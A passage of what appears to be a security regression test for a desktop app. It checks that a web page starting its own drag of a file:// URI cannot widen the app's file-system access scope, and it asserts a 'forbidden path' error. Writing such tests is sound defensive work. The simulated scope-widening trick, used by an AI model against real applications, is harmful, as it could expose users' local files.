    writeFileSync(join(named, 'x.txt'), 'x');
    const from = await session.exec((uri) => {
      window.__drops = [];
      window.__pageDrops = [];
      const handle = document.createElement('div');
      Object.assign(handle.style, {
        position: 'fixed',
        left: '200px',
        top: '200px',
        width: '120px',
        height: '120px',
        background: 'orange',
        zIndex: '2147483646',
      });
      handle.draggable = true;
      handle.addEventListener('dragstart', (e) => {
        e.dataTransfer.setData('text/uri-list', uri);
        e.dataTransfer.setData('text/plain', uri);
      });
      document.body.append(handle);
      const box = handle.getBoundingClientRect();
      return {
        x: Math.round(window.screenX + box.left + box.width / 2),
        y: Math.round(window.screenY + box.top + box.height / 2),
      };
    }, `file://${named}`);
    const pointer = await xDrag(session, ['pointer', from.x, from.y, from.x + 300, from.y + 150]);
    assert.equal(pointer.code, 0, pointer.output);
    const seen = await waitFor(
      () => session.exec(() => (window.__pageDrops.length ? window.__pageDrops : null)),
      { what: "the page's own drop" },
    );
    assert.ok(seen[0].includes('text/uri-list'), JSON.stringify(seen));
    await new Promise((r) => setTimeout(r, 500));
    assert.deepEqual(await session.exec(() => window.__drops), []);
    assert.deepEqual(
      await call(session, 'plugin:fs|read_text_file', { path: join(named, 'x.txt') }),
      { error: `forbidden path: ${join(named, 'x.txt')}` },
      'a drag the page started widened the scope',
    );
  });
});
